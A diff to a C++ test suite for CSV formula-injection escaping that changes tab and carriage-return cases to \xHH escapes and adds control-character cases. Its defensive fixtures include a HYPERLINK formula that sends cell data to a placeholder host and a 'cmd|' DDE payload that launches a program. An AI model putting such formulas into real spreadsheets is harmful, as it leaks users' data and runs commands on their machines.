@@ -79,7 +79,9 @@ INSTANTIATE_TEST_SUITE_P(
                               "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"klik\"\")\""},
                       CsvCase{"Plus", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
                       CsvCase{"Minus", "-2+3", "'-2+3"}, CsvCase{"At", "@SUM(A1)", "'@SUM(A1)"},
-                      CsvCase{"Tab", "\t=1", "'\t=1"}, CsvCase{"CarriageReturn", "\r=1", "\"'\r=1\""},
+                      CsvCase{"Tab", "\t=1", "'\\x09=1"}, CsvCase{"CarriageReturn", "\r=1", "'\\x0D=1"},
+                      // Control characters as \xHH, as in the text form (C1 ones too).
+                      CsvCase{"Controls", "a\x1B[2Jb\a\r\nc\x81\x7F", "a\\x1B[2Jb\\x07\\x0D\\x0Ac\\x81\\x7F"},
                       CsvCase{"EqualsInside", "a=b", "a=b"}, CsvCase{"Street", "Kerkstraat 12", "Kerkstraat 12"},
                       CsvCase{"Apostrophe", "'t Hofje 12", "'t Hofje 12"}, CsvCase{"Empty", "", ""}),
     [](const auto& info) { return std::string(info.param.name); });
